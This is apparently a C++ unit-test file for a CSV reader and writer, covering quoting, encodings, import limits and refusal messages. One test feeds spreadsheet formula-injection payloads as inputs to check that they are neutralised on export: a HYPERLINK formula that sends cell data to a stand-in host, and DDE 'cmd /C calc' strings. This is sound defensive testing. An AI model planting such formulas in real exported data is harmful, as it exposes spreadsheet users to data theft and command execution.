/*
 * Checks the path of a CSV file from bytes to records and back. decode_csv_bytes turns bytes into
 * text, parse_csv cuts text into records, csv_table_from_text puts cells under their headers, and
 * format_csv writes records that parse_csv must read back unchanged. read_import_file goes from a
 * path to records under a rule for the encoding, and gives a state and a message when it cannot.
 * The file tests write real files into a temporary folder and compare whole messages, so a change
 * of wording in the reader must be made here too.
 */
#include "core/csv_reader.h"

#include <QFile>
#include <QTemporaryDir>

#include <gtest/gtest.h>

namespace {

TEST(CsvReader, ParsesQuotedFieldsCommasAndLineBreaks)
{
    // The middle record holds a comma, a doubled quote and a line feed inside quotes; none of them
    // may end a cell or a record.
    const QVector<QStringList> rows =
        parse_csv(QStringLiteral("a,b,c\r\n\"x, y\",\"say \"\"hi\"\"\",\"two\nlines\"\r\n,,\n"));
    ASSERT_EQ(rows.size(), 3);
    EXPECT_EQ(rows[0], (QStringList{"a", "b", "c"}));
    EXPECT_EQ(rows[1], (QStringList{"x, y", "say \"hi\"", "two\nlines"}));
    // Two commas make three empty cells: a line of commas alone is a record, unlike an empty line
    // in a table.
    EXPECT_EQ(rows[2], (QStringList{"", "", ""}));
}

TEST(CsvReader, LastLineWithoutNewlineAndEmptyQuotedField)
{
    // The text ends without a line break, and its last record must still be given. The pair of
    // quotes is an empty cell, not a quote character.
    const QVector<QStringList> rows = parse_csv(QStringLiteral("1,\"\"\n2,last"));
    ASSERT_EQ(rows.size(), 2);
    EXPECT_EQ(rows[0], (QStringList{"1", ""}));
    EXPECT_EQ(rows[1], (QStringList{"2", "last"}));
}

TEST(CsvReader, TableMapsCellsByHeaderAndSkipsBlankLines)
{
    // The literal is split after \xBF because a hex escape takes in every hex digit that follows
    // it, and the "A" of "Account" is one. The same split is used further down wherever such a
    // character follows an escape.
    const QByteArray bytes("\xEF\xBB\xBF" "Account Code,Account Name,Type\n1000,Sales,Income\n\n1500,\"Cost, direct\"\n");
    const CsvTable table = csv_table_from_text(decode_csv_bytes(bytes));
    // The three bytes of the byte order mark must be gone by now, or the first header would not
    // equal "Account Code".
    EXPECT_EQ(table.headers, (QStringList{"Account Code", "Account Name", "Type"}));
    ASSERT_EQ(table.rows.size(), 2);
    EXPECT_EQ(table.rows[0].value("Account Name"), QStringLiteral("Sales"));
    EXPECT_EQ(table.rows[1].value("Account Name"), QStringLiteral("Cost, direct"));
    // The second row has two cells under three headers; the cell it lacks reads as empty.
    EXPECT_EQ(table.rows[1].value("Type"), QString());
}

TEST(CsvReader, EmptyTextGivesNoHeaders)
{
    // Empty text has no record at all, rather than one record with one empty cell.
    EXPECT_TRUE(csv_table_from_text(QString()).headers.isEmpty());
    EXPECT_TRUE(parse_csv(QString()).isEmpty());
}

TEST(CsvReader, BytesAreUtf8WhenTheyCanBeAndWindows1252Otherwise)
{
    const struct {
        QByteArray bytes;
        QString text;
    } cases[] = {
        {QByteArray("\xEF\xBB\xBF" "Caf\xC3\xA9,\xE2\x82\xAC" "5"), QStringLiteral("Café,€5")},
        {QByteArray("\xC2\xA3" "3,\xE2\x80\x93"), QStringLiteral("£3,–")},
        // A spreadsheet's Windows-1252: pound, euro, dash and curly quote.
        {QByteArray("\xA3" "3,\x80" "4,\x96,\x92" "s"), QStringLiteral("£3,€4,–,’s")},
        // The five bytes Windows-1252 leaves undefined keep their Latin-1 meaning.
        {QByteArray("\x81\x8D\x8F\x90\x9D"), QString::fromUtf16(u"\u0081\u008D\u008F\u0090\u009D")},
        // One stray byte near the end makes the whole file Windows-1252, read once.
        {QByteArray("Name\nCaf\xC3\xA9\nEnd\xA3\n"), QStringLiteral("Name\nCafÃ©\nEnd£\n")},
        // A multi-byte sequence cut off at the end is not UTF-8 either.
        {QByteArray("ab\xC3"), QStringLiteral("abÃ")},
        {QByteArray(), QString()},
    };
    // The bytes are printed in hexadecimal on failure, as some of them are not printable text.
    for (const auto& c : cases)
        EXPECT_EQ(decode_csv_bytes(c.bytes), c.text) << c.bytes.toHex().toStdString();
}

TEST(CsvReader, WriterQuotesOnlyFieldsThatNeedItAndEndsRecordsWithCrLf)
{
    // Four cells need quotes, for a comma, a quote, a line feed and a carriage return; the plain
    // and the empty cell do not.
    const QString text = format_csv({{"plain", "a,b", "say \"hi\"", "two\nlines", "cr\r", ""}, {"x"}});
    // The line feed inside a cell stays as it is, and only the end of a record is written as CR
    // LF. The empty last cell shows as a comma right before that end.
    EXPECT_EQ(text, QStringLiteral("plain,\"a,b\",\"say \"\"hi\"\"\",\"two\nlines\",\"cr\r\",\r\nx\r\n"));
    const QVector<QStringList> back = parse_csv(text);
    ASSERT_EQ(back.size(), 2);
    // The carriage return inside quotes comes back as part of the cell.
    EXPECT_EQ(back[0], (QStringList{"plain", "a,b", "say \"hi\"", "two\nlines", "cr\r", ""}));
}

// A spreadsheet runs a cell that begins with "=", "+", "-" or "@" (or a tab or CR before one)
// as a formula: such text goes out behind a "'", which the reader takes off again. Numbers,
// amounts and dates go out as they are.
TEST(CsvReader, FormulaLikeTextIsWrittenBehindAQuoteAndReadBackAsItWas)
{
    // The "'" is put in front before the CSV quoting is applied, so in a cell that needs both it
    // stands inside the double quotes. Reading undoes this in reverse: the cell "'=1+1" is written
    // as "''=1+1", loses one "'" and is whole again, while "'quoted'" has no formula behind its
    // "'" and is left alone both ways. The minus amount with a comma gets double quotes for the
    // comma only.
    const struct {
        QString cell;
        QString written;
    } cases[] = {
        {QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")"),
         QStringLiteral("\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Click\"\")\"")},
        {QStringLiteral("+SUM(1+1)*cmd|' /C calc'!A0"), QStringLiteral("'+SUM(1+1)*cmd|' /C calc'!A0")},
        {QStringLiteral("-2+3+cmd|' /C calc'!A0"), QStringLiteral("'-2+3+cmd|' /C calc'!A0")},
        {QStringLiteral("@SUM(A1:A9)"), QStringLiteral("'@SUM(A1:A9)")},
        {QStringLiteral("\t=1+1"), QStringLiteral("'\t=1+1")},
        {QStringLiteral("\r=1+1"), QStringLiteral("\"'\r=1+1\"")},
        {QStringLiteral("+44 20 7946 0000"), QStringLiteral("'+44 20 7946 0000")},
        // Text that already begins with a quote before a formula keeps that quote.
        {QStringLiteral("'=1+1"), QStringLiteral("''=1+1")},
        {QStringLiteral("'quoted'"), QStringLiteral("'quoted'")},
        {QStringLiteral("-"), QStringLiteral("'-")},
        // Numbers, amounts and dates.
        {QStringLiteral("-250.00"), QStringLiteral("-250.00")},
        {QStringLiteral("+12"), QStringLiteral("+12")},
        {QStringLiteral("-.5"), QStringLiteral("-.5")},
        {QStringLiteral("-1e+15"), QStringLiteral("-1e+15")},
        {QStringLiteral("-£2,501.19"), QStringLiteral("\"-£2,501.19\"")},
        {QStringLiteral("-€40"), QStringLiteral("-€40")},
        {QStringLiteral("2025-01-31"), QStringLiteral("2025-01-31")},
        {QStringLiteral("31/01/2025"), QStringLiteral("31/01/2025")},
        {QStringLiteral("Plain name"), QStringLiteral("Plain name")},
        {QString(), QString()},
    };
    for (const auto& c : cases) {
        // A second cell follows the tested one, so a quote or comma that got out of its cell would
        // change the next cell or the number of cells.
        const QString text = format_csv({{c.cell, QStringLiteral("end")}});
        EXPECT_EQ(text, c.written + QStringLiteral(",end\r\n")) << c.cell.toStdString();
        const QVector<QStringList> back = parse_csv(text);
        ASSERT_EQ(back.size(), 1) << c.cell.toStdString();
        EXPECT_EQ(back.first(), (QStringList{c.cell, QStringLiteral("end")})) << c.cell.toStdString();
    }
}

}  // namespace

namespace {

// Writes the byte order mark and then each UTF-16 unit as two bytes: U+00E9 becomes E9 00 in
// little-endian order and 00 E9 in big-endian. Working unit by unit lets the tests write half of a
// surrogate pair, which a text encoder would replace.
QByteArray utf16(const QString& text, bool little_endian)
{
    QByteArray bytes = little_endian ? QByteArray("\xFF\xFE", 2) : QByteArray("\xFE\xFF", 2);
    for (const QChar c : text) {
        const char low = static_cast<char>(c.unicode() & 0xFF);
        const char high = static_cast<char>(c.unicode() >> 8);
        bytes.append(little_endian ? low : high).append(little_endian ? high : low);
    }
    return bytes;
}

}  // namespace

// What a user may pick as a CSV file: text is read whatever the spreadsheet saved it as, and
// anything else, or more than one import can hold, is refused by name before a row is read.
TEST(ImportFiles, TextIsReadAndEverythingElseRefusedNamingTheFile)
{
    // The folder and the files in it are removed when this object goes out of scope.
    QTemporaryDir dir;
    const QString text = QStringLiteral("Code,Name,Total\r\nC1,Caf\u00e9 \u00a3,500.00\r\n");
    const QStringList row = {QStringLiteral("C1"), QStringLiteral("Caf\u00e9 \u00a3"), QStringLiteral("500.00")};
    QByteArray many("Code\n");
    // The "<=" makes one row more than the limit: 100,001 rows for a limit of 100,000. The header
    // line before the loop is not counted as a row.
    for (int i = 0; i <= kMaxImportRows; ++i)
        many.append("x\n");
    const QString too_many = QStringLiteral("The file many.csv holds 100,001 rows, more than the 100,000 one import "
                                            "takes. Split it into smaller files and import them one after another.");
    const QString nul = QStringLiteral("The file nul.csv holds NUL bytes, which no text file does: it is not a CSV "
                                       "file. Save it from the spreadsheet as \"CSV UTF-8\" and import that.");
    // Messages name the file without its folder, though read_import_file is given the full path.
    // UTF-16 with a byte order mark is read under either rule; the rule decides only whether other
    // bytes that are not UTF-8 may be taken as Windows-1252. The length 19 for nul.csv is needed
    // because QByteArray would otherwise stop at the zero byte. Row numbers in messages count the
    // header as row 1, so the second data row of low16.csv is row 3.
    const struct {
        const char* name;
        QByteArray bytes;
        ImportText rule;
        QString refusal;  // empty: read, giving the row above
    } cases[] = {
        {"utf8.csv", text.toUtf8(), ImportText::Utf8Only, {}},
        {"little.csv", utf16(text, true), ImportText::Utf8Only, {}},
        {"big.csv", utf16(text, false), ImportText::Utf8OrWindows1252, {}},
        {"ansi.csv", QByteArray("Code,Name,Total\r\nC1,Caf\xE9 \xA3,500.00\r\n"), ImportText::Utf8OrWindows1252, {}},
        {"ansi_only.csv", QByteArray("Code,Name,Total\r\nC1,Caf\xE9 \xA3,500.00\r\n"), ImportText::Utf8Only,
         QStringLiteral("The file ansi_only.csv is not UTF-8 text. Save it from the spreadsheet as \"CSV UTF-8\" and "
                        "import that.")},
        {"nul.csv", QByteArray("Code,Name\r\nC1,A\0B\r\n", 19), ImportText::Utf8OrWindows1252, nul},
        {"nul16.csv", utf16(QStringLiteral("Code\r\nA") + QChar(0) + QStringLiteral("B\r\n"), true),
         ImportText::Utf8OrWindows1252,
         QStringLiteral("The file nul16.csv holds NUL bytes, which no text file does: it is not a CSV file. Save it "
                        "from the spreadsheet as \"CSV UTF-8\" and import that.")},
        {"many.csv", many, ImportText::Utf8OrWindows1252, too_many},
        // A byte left over would be dropped, and half a character stored as "?": both refused by row.
        {"odd16.csv", utf16(text, true) + QByteArray("\x41", 1), ImportText::Utf8OrWindows1252,
         QStringLiteral("The file odd16.csv ends in half a UTF-16 character, after row 2: it is cut short or not "
                        "UTF-16 text. Save it from the spreadsheet as \"CSV UTF-8\" and import that.")},
        {"high16.csv", utf16(QStringLiteral("Code,Name\r\nC1,Caf") + QChar(0xD83D) + QStringLiteral("\r\n"), true),
         ImportText::Utf8Only,
         QStringLiteral("The file high16.csv holds half of a UTF-16 character in row 2, column 2: it is damaged or "
                        "not UTF-16 text. Save it from the spreadsheet as \"CSV UTF-8\" and import that.")},
        {"low16.csv",
         utf16(QStringLiteral("Code,Name\r\nC1,A\r\nC2,B,") + QChar(0xDE00) + QStringLiteral("x\r\n"), false),
         ImportText::Utf8OrWindows1252,
         QStringLiteral("The file low16.csv holds half of a UTF-16 character in row 3, column 3: it is damaged or "
                        "not UTF-16 text. Save it from the spreadsheet as \"CSV UTF-8\" and import that.")},
    };
    for (const auto& c : cases) {
        const QString path = dir.filePath(QString::fromLatin1(c.name));
        QFile file(path);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(c.bytes);
        // Closing writes out what QFile still buffers; the reader opens the file by its path and
        // would otherwise miss it.
        file.close();
        const ImportFileReading reading = read_import_file(path, c.rule);
        if (c.refusal.isEmpty()) {
            EXPECT_EQ(reading.state, ImportFileReading::State::Read) << c.name << ": " << reading.message.toStdString();
            // The count is asserted first because at(1) must not be called on a shorter list.
            // Record 0 is the header row, which is kept.
            ASSERT_EQ(reading.records.size(), 2) << c.name;
            EXPECT_EQ(reading.records.at(1), row) << c.name;
        } else {
            EXPECT_EQ(reading.state, ImportFileReading::State::Refused) << c.name;
            EXPECT_EQ(reading.message, c.refusal) << c.name;
            // A refused file hands over no records, not even those before the fault.
            EXPECT_TRUE(reading.records.isEmpty()) << c.name;
        }
    }

    // A character beyond the first 65,536 takes two UTF-16 units, which are one character.
    const QString pair = QStringLiteral("Code,Name\r\nC1,Tea ") + QChar(0xD83C) + QChar(0xDF75) + QStringLiteral("\r\n");
    {
        // The braces end the file's life here, and its destructor closes it before it is read
        // below.
        QFile file(dir.filePath(QStringLiteral("pair16.csv")));
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(utf16(pair, true));
    }
    const ImportFileReading paired = read_import_file(dir.filePath(QStringLiteral("pair16.csv")), ImportText::Utf8Only);
    ASSERT_EQ(paired.state, ImportFileReading::State::Read) << paired.message.toStdString();
    // The units D83C and DF75 join into U+1F375, whose UTF-8 form is these four bytes. value()
    // gives an empty default for a missing record or cell, so a short result fails the comparison
    // instead of stopping the program.
    EXPECT_EQ(paired.records.value(1).value(1).toUtf8(), QByteArray("Tea \xF0\x9F\x8D\xB5"));

    // Too large a file is refused from its size, before its bytes are read.
    const QString large = dir.filePath(QStringLiteral("large.csv"));
    QFile file(large);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    // Resizing gives the file its length without the test having to build 21 MB of content. One
    // MiB over the limit is what makes the message say 21 MB against 20 MB.
    ASSERT_TRUE(file.resize(kMaxImportFileBytes + 1024 * 1024));
    file.close();
    const ImportFileReading reading = read_import_file(large, ImportText::Utf8OrWindows1252);
    EXPECT_EQ(reading.state, ImportFileReading::State::Refused);
    EXPECT_EQ(reading.message, QStringLiteral("The file large.csv is 21 MB, more than the 20 MB one import reads. "
                                              "Split it into smaller files and import them one after another."));
    // This file was never created: one that cannot be opened has a state of its own, apart from
    // Refused.
    EXPECT_EQ(read_import_file(dir.filePath(QStringLiteral("none.csv")), ImportText::Utf8Only).state,
              ImportFileReading::State::Unreadable);
}
